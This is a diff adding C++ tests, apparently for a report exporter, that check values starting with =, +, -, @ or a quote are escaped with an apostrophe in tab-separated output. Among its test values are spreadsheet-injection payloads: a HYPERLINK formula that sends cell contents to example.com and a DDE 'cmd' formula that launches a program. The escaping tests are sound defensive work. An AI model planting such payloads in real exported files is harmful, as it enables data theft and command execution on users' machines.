@@ -437,4 +437,105 @@ INSTANTIATE_TEST_SUITE_P(Forms, HostileFileName, testing::Values(Form::Text, For
                              return info.param == Form::Text ? "Text" : "TabSeparated";
                          });
 
+// The rows of tab-separated text as a spreadsheet splits them, with the
+// quote as its text delimiter (the default of LibreOffice's import): a cell
+// that starts with a quote is quoted, and runs over tabs and line breaks to
+// the quote that is followed by a tab, a line break or the end; "" inside
+// it is one quote.
+std::vector<std::vector<std::string>> spreadsheetRows(std::string_view tsv)
+{
+    std::vector<std::vector<std::string>> rows(1);
+    std::size_t at = 0;
+    while (at < tsv.size()) {
+        std::string cell;
+        if (tsv[at] == '"') {
+            for (++at; at < tsv.size(); ++at) {
+                const bool ends = at + 1 == tsv.size() || tsv[at + 1] == '\t' || tsv[at + 1] == '\n';
+                if (tsv[at] == '"' && ends) {
+                    ++at;
+                    break;
+                }
+                if (tsv[at] == '"' && tsv[at + 1] == '"')
+                    ++at;
+                cell += tsv[at];
+            }
+        }
+        for (; at < tsv.size() && tsv[at] != '\t' && tsv[at] != '\n'; ++at)
+            cell += tsv[at];
+        rows.back().push_back(cell);
+        if (at < tsv.size() && tsv[at] == '\n' && at + 1 < tsv.size())
+            rows.emplace_back();
+        ++at;
+    }
+    return rows;
+}
+
+// A value of the source or the user that starts a cell and how the cell
+// shows it.
+struct Cell {
+    const char* what;
+    std::string value;
+    std::string cell;
+};
+
+void PrintTo(const Cell& c, std::ostream* out) { *out << c.what; }
+
+class CellOfTheSource : public testing::TestWithParam<Cell> {};
+
+// A value that a spreadsheet would take for a formula (=, +, -, @) or for
+// the start of a quoted field (") is marked as text with an apostrophe; so
+// is one that starts with an apostrophe, so that the mark is never taken
+// for part of a value. A signed number (a negative price) stays a number,
+// and a lone "-" names standard input. Every cell that can start with such
+// a value is marked: the file's name, the record's number and name, the
+// source's value and the target's, and the reason a file failed. The
+// program's own ids and numbers are not.
+TEST_P(CellOfTheSource, IsReadAsTheTextItIs)
+{
+    const Cell& c = GetParam();
+    const std::string tsv = reportOf(
+        [&](report::FindingSink& sink) {
+            sink.add({.kind = Kind::NameCut,
+                      .record = code(2, c.value, c.value),
+                      .source = c.value,
+                      .target = c.value,
+                      .count = 4});
+            sink.fileFailed(Kind::ConversionStopped, c.value);
+        },
+        Form::TabSeparated, CodePage::Windows1250, c.value);
+    const std::vector<std::vector<std::string>> rows = spreadsheetRows(tsv);
+    ASSERT_EQ(rows.size(), 6U) << tsv; // header, code page, 2 findings, 2 counts
+    for (const std::vector<std::string>& row : rows)
+        ASSERT_EQ(row.size(), 17U) << tsv;
+    for (std::size_t i = 1; i < rows.size(); ++i)
+        EXPECT_EQ(rows[i][1], c.cell) << tsv;
+    const std::vector<std::string>& finding = rows[2];
+    EXPECT_EQ(finding[8], c.cell);  // numer
+    EXPECT_EQ(finding[9], c.cell);  // nazwa
+    EXPECT_EQ(finding[10], c.cell); // zrodlo
+    EXPECT_EQ(finding[11], c.cell); // cel
+    EXPECT_EQ(finding[12], "4");    // liczba
+    EXPECT_EQ(rows[3][10], c.cell); // the reason the file failed
+    EXPECT_EQ(rows[5][12], "1");    // a count
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Values, CellOfTheSource,
+    testing::Values(Cell{"formula", "=1+1", "'=1+1"},
+                    Cell{"link that sends data", R"(=HYPERLINK("http://example.com/?"&A1;"kliknij"))",
+                         R"('=HYPERLINK("http://example.com/?"&A1;"kliknij"))"},
+                    Cell{"command", "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+                    Cell{"plus", "+48 600 100 200", "'+48 600 100 200"}, Cell{"minus", "-5+3", "'-5+3"},
+                    Cell{"at", "@SUMA(A1:A9)", "'@SUMA(A1:A9)"},
+                    Cell{"leading quote", R"("Kajzerka" maslana)", R"('"Kajzerka" maslana)"},
+                    Cell{"lone quote", R"(")", R"('")"}, Cell{"leading apostrophe", "'Ala", "''Ala"},
+                    Cell{"quote inside", R"(Bulka "kajzerka")", R"(Bulka "kajzerka")"},
+                    Cell{"signs inside", "Coca-Cola 0,5l +1 = 2 @ kasa", "Coca-Cola 0,5l +1 = 2 @ kasa"},
+                    Cell{"digits", "0005901234123457", "0005901234123457"},
+                    Cell{"negative number", "-500", "-500"}, Cell{"negative decimal", "-5.00", "-5.00"},
+                    Cell{"signed decimal comma", "+1,5", "+1,5"}, Cell{"standard input", "-", "-"},
+                    Cell{"number and unit", "-5 zl", "'-5 zl"}, Cell{"two points", "-1.2.3", "'-1.2.3"},
+                    Cell{"point without digits", "-.5", "'-.5"}, Cell{"lone plus", "+", "'+"}),
+    nameOf<Cell>);
+
 } // namespace
